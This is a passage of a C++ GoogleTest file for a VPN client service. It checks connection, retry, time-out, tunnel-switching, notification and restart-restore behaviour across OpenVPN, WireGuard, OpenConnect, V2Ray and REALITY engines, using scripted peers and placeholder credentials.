// The VPN service over the real channels to scripted native peers, in virtual
// time: every protocol family end to end, retries, time-outs, overtaken
// roads, a disconnect nobody answers, restore after a restart, and what the
// preferences file and the log may hold.
#include <gtest/gtest.h>

#include <functional>

#include "app/core/services/vpn_connect_support.h"
#include "tests/app/core/services/vpn_service_fixture.h"
#include "toolkit/channels/encodable_value.h"

using namespace selvane;
using namespace selvane::app;
using namespace selvane::app::testing;
using namespace std::chrono_literals;
using channels::getText;
using Strings = std::vector<std::string>;
using VpnServiceTest = selvane::app::testing::VpnServiceTest;

namespace {

// Declared ahead because Family holds a pointer to one of its members, and a member pointer may
// name a class that is still incomplete. The fixture itself has to come after Family, since
// runFamily takes one as its argument.
class VpnServiceFamilyTest;

// One row of the end-to-end table: which node to connect to, which scripted engine must answer,
// and what that engine and the backend must have seen by the end. runFamily reads the row and
// changes nothing in it.
struct Family {
  const char* label;
  // A factory instead of a stored node, so the server is built when the run begins and each run
  // gets its own copy.
  std::function<VpnServer()> node;
  // A member pointer, because the table is written without an object at hand; runFamily binds it
  // with this->* to the peer of the running test.
  Peer VpnServiceFamilyTest::*peer;
  // The native tunnel comes up: a stage word, or (adaptive) its own status word.
  const char* connectedWord;
  // The backend calls of the whole run, in order.
  Strings backendCalls;
  // What the engine's connect call must carry.
  std::function<void(const channels::EncodableValue& arguments)> checkConnect;
  // Byte counters the samples carry while connected.
  const char* bytesIn;
};

class VpnServiceFamilyTest : public VpnServiceTest {
 public:
  using VpnServiceTest::adaptivePeer;
  using VpnServiceTest::openConnectPeer;
  using VpnServiceTest::openVpnPeer;
  using VpnServiceTest::v2rayPeer;
  using VpnServiceTest::wireGuardPeer;

 protected:
  // Drives one family through a whole session on a service that the caller has just made. An
  // ASSERT that fails in here returns from this function only, so the calling loop still goes on
  // to the next family.
  void runFamily(const Family& family) {
    SCOPED_TRACE(family.label);
    // The address of this peer also serves as the switch between the two kinds of engine further
    // down: the adaptive one is spoken to with "start" and "stop", the others with "connect" and
    // "disconnect".
    Peer& peer = this->*family.peer;
    initialize();
    // Start-up alone publishes "disconnected" twice. The lists are emptied right after this, so
    // the exact comparisons at the end cover the session and none of the start-up traffic.
    EXPECT_EQ(states, (Strings{"disconnected", "disconnected"}));
    states.clear();
    backend.calls.clear();
    peer.clearCalls();
    samples.clear();

    const VpnServer node = family.node();
    // The future is kept and not run to its end yet: the engine has to be told to come up while
    // the connect is still under way, which is what the next steps do.
    auto connected = service->connectToServer(node);
    // Turns the loop until the engine has received its start call, or for 5 virtual seconds at
    // most. Sending the "connected" word before that would report a tunnel nobody had asked for.
    loop.runUntil([&] { return peer.count(&peer == &adaptivePeer ? "start" : "connect") > 0; }, 5s);
    settle();
    // The adaptive peer is left out, as it gets no pushed stage word: its start handler sets
    // adaptiveWord to "connected", and the service learns of the tunnel from the status answer.
    if (&peer != &adaptivePeer) {
      // The engine's traffic poll sees the tunnel as up from here on.
      peer.answer("stage", "connected");
      stage(peer, family.connectedWord);
    }
    EXPECT_TRUE(loop.run(connected, 20s));
    settle();
    EXPECT_EQ(service->state(), VpnState::connected);
    // An ASSERT, since the next line dereferences the server and must not run on an empty one.
    ASSERT_TRUE(service->currentServer());
    EXPECT_EQ(service->currentServer()->id, node.id);
    if (&peer != &adaptivePeer) family.checkConnect(peer.lastArguments("connect"));
    if (&peer == &adaptivePeer) family.checkConnect(adaptivePeer.lastArguments("start"));

    // One sample per second is expected, so three seconds give at least three. The first reads
    // 00:00:01 and the third 00:00:03, which shows that the clock starts at the connection and not
    // at the connect request.
    advance(3s);
    ASSERT_GE(samples.size(), 3u);
    EXPECT_EQ(samples[0].duration, "00:00:01");
    EXPECT_EQ(samples[2].duration, "00:00:03");
    // The adaptive row expects "none": its samples carry no byte counter at all, and value_or
    // turns the missing value into that word. A counter of "0" would therefore fail the row.
    EXPECT_EQ(samples.back().byteIn.value_or("none"), family.bytesIn);

    // Set before the disconnect, so that an engine asked for its stage from here on reports the
    // tunnel as down.
    peer.answer("stage", "disconnected");
    loop.run(service->disconnect(), 30s);
    advance(1s);
    // Compared as a whole list, so a repeated or additional state fails as much as a missing one.
    EXPECT_EQ(states, (Strings{"connecting", "connected", "disconnecting", "disconnected"}));
    EXPECT_FALSE(service->currentServer());
    // Order and number of the calls both count. The "3s" in the rows that end with logDisconnect
    // is the three seconds advanced above; the second advanced after the disconnect is not part of
    // the session.
    EXPECT_EQ(backend.calls, family.backendCalls);
    const auto stopMethod = &peer == &adaptivePeer ? "stop" : "disconnect";
    // The calls were cleared after start-up, so exactly one stop belongs to this session. A second
    // one would mean that two paths both ended the tunnel.
    EXPECT_EQ(peer.count(stopMethod), 1);
    // The saved connection is gone.
    loop.runUntilIdle(1min);
    auto saved = loop.run(VpnStatePersistenceService::instance().loadVpnState());
    EXPECT_FALSE(saved.isConnected);
    EXPECT_FALSE(saved.server);
    const std::size_t before = samples.size();
    // Five silent seconds would bring about five more samples if the sampling timer had survived
    // the disconnect.
    advance(5s);
    EXPECT_EQ(samples.size(), before) << "no samples after the disconnect";
  }
};

// Builds the checkConnect of a V2Ray row. The protocol is looked for with its JSON quotes, as in
// "\"vless\"", so it must stand in the document as a complete string and not as part of a longer
// one. The captured pointers stay valid because the callers pass string literals.
std::function<void(const channels::EncodableValue&)> v2rayConnect(const char* sub, const char* protocolInDocument) {
  return [sub, protocolInDocument](const channels::EncodableValue& a) {
    EXPECT_EQ(getText(a, "sub_protocol"), sub);
    // Without a config_json argument the document becomes an empty object, so the row fails at the
    // search below and prints what it searched.
    const Json document = Json::parse(getText(a, "config_json").value_or("{}"));
    EXPECT_NE(document.dump().find(protocolInDocument), std::string::npos) << document.dump();
    // Local inbounds listen on loopback only.
    for (const auto& inbound : document.value("inbounds", Json::array())) {
      // An inbound that names no listen address yields the empty string and fails here as well.
      EXPECT_EQ(inbound.value("listen", ""), "127.0.0.1");
    }
  };
}

}  // namespace

// Runs the table in a single test on purpose: the notification log is kept over the rounds, and
// the checks after the loop need the whole of it.
TEST_F(VpnServiceFamilyTest, EveryProtocolFamilyConnectsReportsSamplesAndDisconnects) {
  // Makes the check for one OpenVPN node. UDP and TCP rows differ in name and user only, while the
  // demands on the configuration text are the same for both.
  const auto openVpnConnect = [](const char* name, const char* user) {
    return [name, user](const channels::EncodableValue& a) {
      EXPECT_EQ(getText(a, "name"), name);
      EXPECT_EQ(getText(a, "username"), user);
      const std::string config = getText(a, "config").value_or("");
      EXPECT_NE(config.find("auth-user-pass"), std::string::npos);
      // The backend's configuration names its CA, so a client certificate is not waived.
      EXPECT_EQ(config.find("client-cert-not-required"), std::string::npos);
    };
  };
  // The backend lists show how the families differ: OpenVPN and WireGuard also fetch a server
  // configuration, the others live on the connection material alone, and logDisconnect appears for
  // OpenVPN and the adaptive tunnel but not for WireGuard, OpenConnect or V2Ray.
  const std::vector<Family> families = {
      {"OpenVPN over UDP", nodes::openVpnUdp, &VpnServiceFamilyTest::openVpnPeer, "connected",
       {"getNodeConnection 11", "getServerConfig 11", "logConnect 11 DEVICE-1", "logDisconnect 11 DEVICE-1 3s"},
       openVpnConnect("Node 11", "user-11-Qx7"), "700"},
      {"OpenVPN over TCP", nodes::openVpnTcp, &VpnServiceFamilyTest::openVpnPeer, "connected",
       {"getNodeConnection 12", "getServerConfig 12", "logConnect 12 DEVICE-1", "logDisconnect 12 DEVICE-1 3s"},
       openVpnConnect("Node 12", "user-12-Qx7"), "700"},
      {"WireGuard", nodes::wireGuard, &VpnServiceFamilyTest::wireGuardPeer, "connected",
       {"getNodeConnection 21", "getServerConfig 21", "logConnect 21 DEVICE-1"},
       [](const channels::EncodableValue& a) {
         EXPECT_EQ(getText(a, "config"), nodes::wireGuardConfig());
       },
       "1234"},
      {"OpenConnect", nodes::openConnect, &VpnServiceFamilyTest::openConnectPeer, "connected",
       {"getNodeConnection 31", "logConnect 31 DEVICE-1"},
       [](const channels::EncodableValue& a) {
         // Host, port and path reach the engine joined into one URL, whereas the user name and
         // password travel as arguments of their own.
         EXPECT_EQ(getText(a, "server_url"), "https://oc.example.test:4443/group");
         EXPECT_EQ(getText(a, "username"), "ocuser-31-Wm3");
         EXPECT_EQ(getText(a, "password"), "ocpass-31-Yt5");
       },
       "4321"},
      {"VLESS", nodes::vless, &VpnServiceFamilyTest::v2rayPeer, "connected",
       {"getNodeConnection 41", "logConnect 41 DEVICE-1"}, v2rayConnect("vless", "\"vless\""), "99"},
      {"VMess", nodes::vmess, &VpnServiceFamilyTest::v2rayPeer, "connected",
       {"getNodeConnection 42", "logConnect 42 DEVICE-1"}, v2rayConnect("vmess", "\"vmess\""), "99"},
      {"Trojan", nodes::trojan, &VpnServiceFamilyTest::v2rayPeer, "connected",
       {"getNodeConnection 43", "logConnect 43 DEVICE-1"}, v2rayConnect("trojan", "\"trojan\""), "99"},
      {"Shadowsocks", nodes::shadowsocks, &VpnServiceFamilyTest::v2rayPeer, "connected",
       {"getNodeConnection 44", "logConnect 44 DEVICE-1"}, v2rayConnect("shadowsocks", "\"shadowsocks\""), "99"},
      {"adaptive (VLESS with REALITY)", nodes::reality, &VpnServiceFamilyTest::adaptivePeer, "connected",
       {"getNodeConnection 51", "logConnect 51 DEVICE-1", "logDisconnect 51 DEVICE-1 3s"},
       [](const channels::EncodableValue& a) {
         EXPECT_EQ(getText(a, "address"), "127.0.0.51");
         // The credential came with the connection material and went into the profile only.
         EXPECT_NE(getText(a, "profile").value_or("").find(nodes::kRealityUuid), std::string::npos);
       },
       "none"},
  };
  // Four engines, four shapes of the same report. OpenVPN's is split at underscores, and the
  // expected 700 is the fourth field, after the time stamp, 5 and 6. WireGuard gives its counters
  // as JSON text under byte_in, OpenConnect and V2Ray as JSON numbers under bytes_in; the samples
  // carry text for each of them.
  openVpnPeer.answer("status", "2026-01-01 00:00:00.000_5_6_700_800");
  wireGuardPeer.answer("status", R"({"duration":"3","byte_in":"1234","byte_out":"5678"})");
  openConnectPeer.answer("status", R"({"state":"connected","bytes_in":4321,"bytes_out":8765})");
  v2rayPeer.answer("status", R"({"state":"connected","bytes_in":99,"bytes_out":77})");
  for (const auto& family : families) {
    // A fresh service for each row, while the scripted peers live on. That is why their stage has
    // to be put back after the run, or the next service would start up against an engine that
    // still reports the last row's stage.
    makeService();
    runFamily(family);
    for (Peer* p : {&openVpnPeer, &wireGuardPeer, &openConnectPeer, &v2rayPeer}) {
      p->answer("stage", "disconnected");
      lastStage[p] = "disconnected";
    }
  }
  // The OpenVPN tunnel's end is told to the user once per OpenVPN session.
  std::vector<std::string> bodies;
  // Nine families ran, yet exactly two bodies are expected, in the order of the table. The other
  // seven must add nothing to this log.
  for (const auto& shown : notifications.shownLog()) bodies.push_back(shown.body.value_or(""));
  EXPECT_EQ(bodies, (Strings{"Disconnected from Node 11 (Session: 3s)", "Disconnected from Node 12 (Session: 3s)"}));
  ASSERT_FALSE(notifications.shownLog().empty());
  EXPECT_EQ(notifications.shownLog()[0].title, "🔓 VPN Disconnected");
  EXPECT_EQ(notifications.shownLog()[0].payload, "vpn_disconnected");
  EXPECT_EQ(notifications.shownLog()[0].details.subtitle, "VPN connection ended");
}

TEST_F(VpnServiceTest, SwitchingTheExitWhileConnectedStartsTheConnectedTimeAgain) {
  v2rayPeer.answer("status", R"({"state":"connected","bytes_in":99,"bytes_out":77})");
  initialize();
  // Brings the V2Ray engine up for a node. It is used twice on the same engine, the second time
  // without a disconnect in between.
  auto connectTo = [&](const VpnServer& node) {
    // The calls are not cleared between the two connects, so the wait has to be for one more than
    // before; waiting for a count above zero would end at once on the second connect.
    const int before = v2rayPeer.count("connect");
    auto connected = service->connectToServer(node);
    loop.runUntil([&] { return v2rayPeer.count("connect") > before; }, 5s);
    settle();
    v2rayPeer.answer("stage", "connected");
    // The engine passes through "connecting" each time, so on the second connect "connected"
    // arrives as a change and not as a repetition of the word it sent last.
    stage(v2rayPeer, "connecting");
    stage(v2rayPeer, "connected");
    EXPECT_TRUE(loop.run(connected, 20s));
    settle();
  };
  connectTo(nodes::vless());
  // 75 seconds also carry the display over a minute: 75 = 60 + 15, shown as 00:01:15.
  advance(75s);
  ASSERT_FALSE(samples.empty());
  EXPECT_EQ(samples.back().duration, "00:01:15");

  connectTo(nodes::vmess());
  ASSERT_EQ(service->state(), VpnState::connected);
  ASSERT_TRUE(service->currentServer());
  EXPECT_EQ(service->currentServer()->id, nodes::vmess().id);
  // Drops the samples of the first exit, so the duration read below can only come from the second.
  // Had the clock run on, it would show at least 00:01:17 here.
  samples.clear();
  advance(2s);
  ASSERT_FALSE(samples.empty());
  EXPECT_EQ(samples.back().duration, "00:00:02");
}

// ---- retries and time-outs ----------------------------------------------------

TEST_F(VpnServiceTest, AFailedOpenVpnConnectIsRetriedAfterThreeAndFourSecondsFirstOverTheOtherTransport) {
  initialize();
  // Refuses each connect in this test, so the service uses up its attempts and the future ends in
  // false.
  openVpnPeer.otherwise("connect", Peer::fail("VPN_ERROR", "tunnel refused"));
  backend.calls.clear();
  backend.callTimes.clear();
  const double start = secondsNow();
  auto connected = service->connectToServer(nodes::openVpnTcp());
  EXPECT_FALSE(loop.run(connected, 5min));
  // Each retry starts 3 and then 4 seconds after the failure before it; the
  // OpenVPN road first stops the failed tunnel and waits 2 seconds.
  std::vector<double> refreshes;
  for (std::size_t i = 0; i < backend.calls.size(); ++i) {
    // Each attempt begins by asking the backend for the connection again, so the times of these
    // calls mark the beginnings of the attempts.
    if (backend.calls[i] == "getNodeConnection 12") {
      refreshes.push_back(std::chrono::duration<double>(backend.callTimes[i] - t0).count() - start);
    }
  }
  // The first attempt and two retries. The ASSERT also guards the indexes used below.
  ASSERT_EQ(refreshes.size(), 3u);
  // The first attempt fails practically at once, so the distance between two beginnings is the
  // pause itself. The second pause has to be measured from the connect that failed, because that
  // attempt spends time of its own before it reaches the engine.
  EXPECT_NEAR(refreshes[1] - refreshes[0], 3.0, 0.05);
  const auto connects = secondsOf(openVpnPeer, "connect");
  ASSERT_EQ(connects.size(), 3u);
  EXPECT_NEAR(refreshes[2] - connects[1], 4.0, 0.05);
  // The first retry goes over UDP on the node's UDP port; the configuration still comes by node id.
  EXPECT_EQ(backend.count("getServerConfig 12"), 3);
  EXPECT_EQ(openVpnPeer.count("initialize"), 1 + 1 + 1 + 1) << "the first retry replaces the engine";
  EXPECT_EQ(service->state(), VpnState::error);
  EXPECT_TRUE(logs.contains("Authentication failed") || logs.contains("VPN connection failed"));
}

// Two ways to fail are tried: WireGuard lacks its configuration, and V2Ray refuses the connect. A
// single backend refresh and a single engine call respectively show that neither is tried again,
// even with a minute to do so.
TEST_F(VpnServiceTest, NodesOffTheOpenVpnRoadAreNotRetriedWhenTheirConnectorFails) {
  initialize();
  backend.configs.erase(21);  // no WireGuard configuration
  EXPECT_FALSE(loop.run(service->connectToServer(nodes::wireGuard()), 1min));
  EXPECT_EQ(backend.count("getNodeConnection 21"), 1);
  v2rayPeer.otherwise("connect", Peer::fail("E", "refused"));
  EXPECT_FALSE(loop.run(service->connectToServer(nodes::vmess()), 1min));
  EXPECT_EQ(v2rayPeer.count("connect"), 1);
  EXPECT_EQ(service->state(), VpnState::error);
}

TEST_F(VpnServiceTest, TheConnectTimeOutStopsTheEngineThatDidNotComeUp) {
  // seconds is the time the service gives this road to come up: 30 for OpenVPN and 15 for the
  // other three.
  struct Case {
    const char* label;
    std::function<VpnServer()> node;
    Peer VpnServiceTest::*peer;
    double seconds;
  };
  const std::vector<Case> cases = {
      {"OpenVPN", nodes::openVpnUdp, &VpnServiceTest::openVpnPeer, 30},
      {"WireGuard", nodes::wireGuard, &VpnServiceTest::wireGuardPeer, 15},
      {"VLESS", nodes::vless, &VpnServiceTest::v2rayPeer, 15},
      {"OpenConnect", nodes::openConnect, &VpnServiceTest::openConnectPeer, 15},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.label);
    makeService();
    initialize();
    Peer& peer = this->*c.peer;
    // The peers are shared by the rounds, and initialize may have called this one; the counts
    // below must start from nothing.
    peer.clearCalls();
    const double start = secondsNow();
    auto connected = service->connectToServer(c.node());
    // Stops 100 ms short of the limit, at 29.9 s for OpenVPN and 14.9 s for the rest, to show that
    // the service does not give up early. The 102 ms that follow end 2 ms beyond the limit.
    advance(std::chrono::milliseconds(int(c.seconds * 1000) - 100));
    EXPECT_EQ(service->state(), VpnState::connecting);
    EXPECT_EQ(peer.count("disconnect"), 0);
    advance(102ms);  // before the stopped engine reports its own end
    EXPECT_EQ(service->state(), VpnState::error);
    // ASSERT, because the next line reads the first recorded time.
    ASSERT_EQ(peer.count("disconnect"), 1);
    EXPECT_NEAR(secondsOf(peer, "disconnect")[0] - start, c.seconds, 0.1);
    EXPECT_FALSE(service->currentServer());
    // OpenConnect waits for its tunnel and answers false; the others had their request accepted.
    EXPECT_EQ(loop.run(connected), &peer != &openConnectPeer);
    advance(1s);  // the stopped engine's own report arrives
  }
}

// The connect of a WireGuard node ends with true as soon as the engine accepts the request, so the
// stage word is sent after it. The 60 seconds then go well past the 15 second limit, which would
// stop the tunnel if it were still armed.
TEST_F(VpnServiceTest, TheConnectTimeOutDoesNothingOnceConnected) {
  initialize();
  EXPECT_TRUE(loop.run(service->connectToServer(nodes::wireGuard())));
  stage(wireGuardPeer, "connected");
  advance(60s);
  EXPECT_EQ(service->state(), VpnState::connected);
  EXPECT_EQ(wireGuardPeer.count("disconnect"), 0);
}

// ---- overtaken roads and disconnects --------------------------------------------

TEST_F(VpnServiceTest, ADisconnectDuringAConnectLeavesNothingActingAfterwards) {
  initialize();
  for (auto make : {nodes::openVpnUdp, nodes::wireGuard}) {
    // With the backend answering after 2 s, the disconnect at 0.5 s falls into the wait for it.
    // The connect must notice this when the answer comes in and end with false.
    backend.delay = 2s;  // the configuration is on its way when the user disconnects
    auto connected = service->connectToServer(make());
    advance(500ms);
    auto ended = service->disconnect();
    loop.run(ended, 1min);
    backend.delay = async::Duration::zero();
    EXPECT_FALSE(loop.run(connected, 1min));
    // Emptied after both futures have ended, so that what is published during the next two minutes
    // stands out. Two minutes exceed the 30 and 15 second connect limits, so a time-out left armed
    // would show itself as well.
    states.clear();
    advance(2min);
    // Neither count is cleared between the rounds: the sum must be zero after the second one too,
    // so a late start from the first round would also be caught.
    EXPECT_EQ(openVpnPeer.count("connect") + wireGuardPeer.count("connect"), 0);
    EXPECT_EQ(service->state(), VpnState::disconnected);
    EXPECT_TRUE(states.empty()) << "nothing published after the disconnect: " << states.size();
  }
}

TEST_F(VpnServiceTest, ANewerConnectOvertakesTheOlderOne) {
  initialize();
  // The backend's second keeps the WireGuard connect waiting at 0.2 s, when the VLESS connect
  // begins. The older connect has to end with false without ever having called its engine.
  backend.delay = 1s;
  auto first = service->connectToServer(nodes::wireGuard());
  advance(200ms);
  auto second = service->connectToServer(nodes::vless());
  EXPECT_FALSE(loop.run(first, 1min));
  EXPECT_TRUE(loop.run(second, 1min));
  EXPECT_EQ(wireGuardPeer.count("connect"), 0);
  EXPECT_EQ(v2rayPeer.count("connect"), 1);
  EXPECT_EQ(service->currentServer()->id, "41");
}

// A switch of road while connected stops the tunnel of the road it leaves
// before the new one starts (nothing is left running unseen), and a late word
// of the stopped tunnel leaves the new connection alone.
TEST_F(VpnServiceTest, ASwitchOfRoadStopsThePreviousTunnelFirst) {
  initialize();
  // Describes an engine by its peer and by the names of its start and stop calls, so that one
  // routine can bring up any of the roads.
  struct Road {
    const char* label;
    VpnServer (*node)();
    Peer* peer;
    const char* start;
    const char* stop;
  };
  const Road wireGuard{"WireGuard", nodes::wireGuard, &wireGuardPeer, "connect", "disconnect"};
  const Road reality{"REALITY", nodes::reality, &adaptivePeer, "start", "stop"};
  const Road vless{"VLESS", nodes::vless, &v2rayPeer, "connect", "disconnect"};
  const Road openConnect{"OpenConnect", nodes::openConnect, &openConnectPeer, "connect", "disconnect"};
  const Road openVpn{"OpenVPN", nodes::openVpnUdp, &openVpnPeer, "connect", "disconnect"};
  // Pairs of the road left and the road taken. Each of the five roads is left at least once, and
  // each except OpenConnect and V2Ray is reached from more than one kind of engine or back from
  // it.
  const std::pair<Road, Road> switches[] = {{wireGuard, reality}, {wireGuard, vless}, {vless, openConnect},
                                            {openConnect, wireGuard}, {reality, wireGuard}, {openVpn, wireGuard},
                                            {wireGuard, openVpn}};
  // Brings `road` up and answers as its engine does once it runs.
  const auto bringUp = [&](const Road& road, int* stopsBeforeStart, const Road* from) {
    Peer& peer = *road.peer;
    // Calls add up over the pairs, so the wait further down is for a start beyond those already
    // counted.
    const int starts = peer.count(road.start);
    // Given for the second road of a pair only. The handler then notes, at the very moment the new
    // engine is started, how often the old one had been stopped; a count read after the connect
    // could not tell the order of the two.
    if (from) {
      peer.handle(road.start, [this, stopsBeforeStart, from, adaptive = &peer == &adaptivePeer,
                               stop = from->stop](const channels::MethodCall&, channels::MethodResult result) {
        *stopsBeforeStart = from->peer->count(stop);
        // This handler takes the place of the usual one for "start", so it must set the status
        // word itself; otherwise the adaptive tunnel would not report itself as up.
        if (adaptive) adaptiveWord = "connected";
        result.success();
      });
    }
    auto connected = service->connectToServer(road.node());
    loop.runUntil([&] { return peer.count(road.start) > starts; }, 30s);
    settle();
    if (&peer != &adaptivePeer) {
      peer.answer("stage", "connected");
      stage(peer, "connected");
    }
    EXPECT_TRUE(loop.run(connected, 30s));
    advance(1s);
    EXPECT_EQ(service->state(), VpnState::connected);
  };
  for (const auto& [from, to] : switches) {
    SCOPED_TRACE(std::string(from.label) + " to " + to.label);
    bringUp(from, nullptr, nullptr);
    // Read once the first road is up, so stops from earlier pairs are left out. If it is 1, the
    // handler must see at least 2 when the new engine starts.
    const int stopsBefore = from.peer->count(from.stop);
    // Stays at -1 if the handler never runs, and -1 is not greater than any count, so the check
    // fails instead of passing unnoticed.
    int stopsBeforeStart = -1;
    bringUp(to, &stopsBeforeStart, &from);
    EXPECT_GT(stopsBeforeStart, stopsBefore) << "the old tunnel was stopped before the new one started";
    ASSERT_TRUE(service->currentServer());
    EXPECT_EQ(service->currentServer()->id, to.node().id);
    // The adaptive engine is left out because it reports through its status answer and has no
    // stage words to send late.
    if (from.peer != &adaptivePeer) {
      // The stopped engine's late words are not the new connection's.
      stage(*from.peer, "error");
      stage(*from.peer, "disconnected");
      EXPECT_EQ(service->state(), VpnState::connected);
      EXPECT_EQ(service->currentServer()->id, to.node().id);
    }
    to.peer->answer("stage", "disconnected");
    loop.run(service->disconnect(), 30s);
    advance(5s);
    EXPECT_EQ(service->state(), VpnState::disconnected);
    // Back to the fixture's answers for the next pair.
    adaptivePeer.handle("start", [this](const channels::MethodCall&, channels::MethodResult result) {
      adaptiveWord = "connected";
      result.success();
    });
    // The recording handler holds a pointer to stopsBeforeStart, which ends with this round of the
    // loop. It has to be replaced before the next connect on that engine.
    for (Peer* p : {&openVpnPeer, &wireGuardPeer, &openConnectPeer, &v2rayPeer}) {
      p->otherwise("connect", Peer::ok());
      p->answer("stage", "disconnected");
      lastStage[p] = "disconnected";
    }
  }
}

// The engine's own words reach the screens, not only the log: a refused
// connect (a missing privilege) and an engine's "error" stage (its status
// error, read before the error state is published); the next connect clears it.
TEST_F(VpnServiceTest, AFailureKeepsTheEnginesReasonForTheScreens) {
  initialize();
  const std::string privilege =
      "OpenConnect needs the CAP_NET_ADMIN privilege to create its tunnel device; run the app as root or grant it "
      "CAP_NET_ADMIN";
  openConnectPeer.script("connect", Peer::fail("PERMISSION_DENIED", privilege));
  EXPECT_FALSE(loop.run(service->connectToServer(nodes::openConnect()), 1min));
  EXPECT_EQ(service->state(), VpnState::error);
  // The screens get the engine's message alone, without the error code it was raised with.
  EXPECT_EQ(service->lastFailure(), privilege);

  const std::string unproven = "The V2Ray node did not carry a request to 127.0.0.1:443 within 8 s (exit code 28)";
  // Set before the error stage is sent, as the service asks for the status when that stage arrives
  // and takes the reason from its "error" field.
  v2rayPeer.answer("status", Json{{"state", "error"}, {"error", unproven}}.dump());
  // Holds the reason as it stood while the error state was being published. Reading lastFailure
  // afterwards would also pass if the reason came too late for a screen that reacts to the state.
  std::optional<std::string> reasonWhenPublished;
  auto watch = service->vpnStateStream().listen([&](const VpnState& s) {
    if (s == VpnState::error) reasonWhenPublished = service->lastFailure();
  });
  auto connected = service->connectToServer(nodes::vmess());
  settle();
  EXPECT_FALSE(service->lastFailure()) << "a new connect starts without the old reason";
  loop.runUntil([&] { return v2rayPeer.count("connect") > 0; }, 30s);
  stage(v2rayPeer, "connecting");
  stage(v2rayPeer, "error");
  advance(1s);
  EXPECT_EQ(service->state(), VpnState::error) << ::testing::PrintToString(states);
  EXPECT_EQ(reasonWhenPublished, unproven);
  EXPECT_EQ(service->lastFailure(), unproven);
  // Ended before the variable is used again, so this listener cannot write into the second check.
  watch.cancel();
  (void)connected;
  loop.run(service->disconnect(), 30s);
  EXPECT_FALSE(service->lastFailure()) << "a disconnect clears it";

  // The OpenVPN extension leaves its reason in its diagnostics.
  const std::string unprivileged = "Creating a tunnel device needs root or the CAP_NET_ADMIN capability";
  openVpnPeer.answer("diagnostics", channels::EncodableMap{{"vpnStage", "disconnected"}, {"lastError", unprivileged}});
  // Without the reset, the V2Ray reason would still be there and the check below would not show
  // whether the OpenVPN error was seen.
  reasonWhenPublished.reset();
  auto again = service->vpnStateStream().listen([&](const VpnState& s) {
    if (s == VpnState::error) reasonWhenPublished = service->lastFailure();
  });
  auto openVpn = service->connectToServer(nodes::openVpnUdp());
  loop.runUntil([&] { return openVpnPeer.count("connect") > 0; }, 30s);
  stage(openVpnPeer, "connecting");
  // This engine ends a failed start with "disconnected" and not with "error". Coming in the middle
  // of a connect, the word must still lead to the error state, with the reason taken from
  // lastError.
  stage(openVpnPeer, "disconnected");
  advance(1s);
  EXPECT_EQ(service->state(), VpnState::error);
  EXPECT_EQ(reasonWhenPublished, unprivileged);
  again.cancel();
  (void)openVpn;
}

TEST_F(VpnServiceTest, ADisconnectEndsEvenWhenNoEngineAnswers) {
  initialize();
  EXPECT_TRUE(loop.run(service->connectToServer(nodes::wireGuard())));
  stage(wireGuardPeer, "connected");
  // Silences the stop call and the questions a disconnect may put to the engines, so that no step
  // can finish by an answer and each has to run into its own limit.
  for (Peer* peer : {&openVpnPeer, &wireGuardPeer, &openConnectPeer, &v2rayPeer}) {
    for (const char* method : {"disconnect", "isRunning", "initialize", "stage", "status"}) peer->silence(method);
  }
  states.clear();
  // With a time-out of T seconds the bound below is 3T + 3.5: three unanswered calls one after the
  // other, the 3 second wait, and half a second of slack.
  const double start = secondsNow();
  auto ended = service->disconnect();
  loop.run(ended, 1min);
  // WireGuard stop, OpenConnect's running check and OpenVPN's initialize each
  // give up after their time-out, then the 3-second wait for OpenVPN's report.
  EXPECT_LE(secondsNow() - start, 3.0 * VpnService::kEngineCallTimeout.count() + 3.5);
  // The user sees the same two states as with engines that answer; the lack of answers costs time
  // but leaves the service neither hanging nor in error.
  EXPECT_EQ(states, (Strings{"disconnecting", "disconnected"}));
  EXPECT_FALSE(service->currentServer());
}

// A response is judged by its second field, the action: another action and a missing one are both
// ignored. The 5 seconds before the check give a disconnect started by mistake the time to show.
TEST_F(VpnServiceTest, TheDisconnectNotificationActionDisconnectsAndOtherResponsesDoNothing) {
  initialize();
  EXPECT_TRUE(loop.run(service->connectToServer(nodes::vless())));
  stage(v2rayPeer, "connected");
  notifications.respond({0, std::string("open"), std::nullopt});
  notifications.respond({0, std::nullopt, std::nullopt});
  advance(5s);
  EXPECT_EQ(service->state(), VpnState::connected);
  notifications.respond({0, std::string("disconnect"), std::nullopt});
  advance(10s);
  EXPECT_EQ(service->state(), VpnState::disconnected);
}

// ---- restore after a restart -------------------------------------------------------

TEST_F(VpnServiceTest, ASavedOpenVpnConnectionIsTakenOverAfterARestartOnlyWhenTheTunnelStillRuns) {
  initialize();
  EXPECT_TRUE(loop.run(service->connectToServer(nodes::openVpnUdp())));
  // The answer stays with the peer after the service is replaced, and that is how the restarted
  // service finds the tunnel still running.
  openVpnPeer.answer("stage", "connected");
  stage(openVpnPeer, "connected");
  advance(5s);
  const auto startedAt = service->connectedAt();
  ASSERT_TRUE(startedAt);

  // The app restarts; the tunnel runs on.
  makeService();
  // Drops the preferences held in memory, so the new service has to work from what was stored, as
  // a new process would.
  platform::Preferences::resetInstance();
  initialize();
  EXPECT_EQ(service->state(), VpnState::connected);
  ASSERT_TRUE(service->currentServer());
  EXPECT_EQ(service->currentServer()->id, "11");
  EXPECT_EQ(service->currentServer()->vpnPassword, "secret-11-Zk9") << "credentials come back from the secure store";
  EXPECT_EQ(service->connectedAt(), startedAt);
  samples.clear();
  advance(1s);
  ASSERT_FALSE(samples.empty());
  // Five seconds before the restart and one after it make 00:00:06. The count goes on from the
  // saved start time; a clock begun anew would show 00:00:01.
  EXPECT_EQ(samples.back().duration, "00:00:06");

  // Restarted again, but the tunnel has gone meanwhile.
  openVpnPeer.answer("stage", "disconnected");
  makeService();
  initialize();
  EXPECT_EQ(service->state(), VpnState::disconnected);
  EXPECT_FALSE(service->currentServer());
  // The stale record is removed as well, so a later start does not try to take over the same dead
  // connection again.
  EXPECT_FALSE(loop.run(VpnStatePersistenceService::instance().loadVpnState()).isConnected);
}

// No stage word is sent here and none is needed: the new service asks for the status during
// start-up, and "connected" is enough to make it active with the saved node as its server.
TEST_F(VpnServiceTest, AnAdaptiveTunnelStillUpIsTakenOverFromItsFirstStatusWord) {
  initialize();
  EXPECT_TRUE(loop.run(service->connectToServer(nodes::reality())));
  EXPECT_TRUE(service->adaptiveActive());
  makeService();  // the tunnel stays up: adaptiveWord is still "connected"
  initialize();
  EXPECT_TRUE(service->adaptiveTunnelActive());
  EXPECT_EQ(service->state(), VpnState::connected);
  ASSERT_TRUE(service->connectedServer());
  EXPECT_EQ(service->connectedServer()->id, "51");
